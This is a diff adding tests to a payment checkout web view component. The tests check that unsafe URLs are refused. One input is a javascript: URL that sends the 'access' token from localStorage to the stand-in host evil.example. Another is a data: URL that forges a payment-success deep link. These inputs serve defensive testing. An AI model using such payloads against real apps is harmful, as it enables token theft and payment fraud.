@@ -30,6 +30,23 @@ describe("PaymentCheckoutWebViewPage", () => {
     expect(screen.queryByRole("button", { name: "Recharger" })).toBeNull();
   });
 
+  it.each([
+    "javascript:fetch('//evil.example/?t='+localStorage.getItem('access'))",
+    "data:text/html,<a href='mivra://payments?status=success'>ok</a>",
+    "blob:http://127.0.0.1:4173/5b0c",
+  ])("opens no web view for %s and closes with null", async (url) => {
+    const { webView, onClose } = open(url);
+    await waitFor(() => expect(onClose).toHaveBeenCalledWith(null));
+    expect(webView.sessions).toHaveLength(0);
+  });
+
+  it("offers to bring back a view drawn outside the page", async () => {
+    const { webView } = open(CHECKOUT, false);
+    await waitFor(() => expect(webView.sessions).toHaveLength(1));
+    fireEvent.click(screen.getByRole("button", { name: "Afficher la page de paiement" }));
+    expect(webView.last.shows).toBe(1);
+  });
+
   it("stops a return address before it loads and closes once", async () => {
     const { webView, onClose } = open();
     await waitFor(() => expect(webView.sessions).toHaveLength(1));
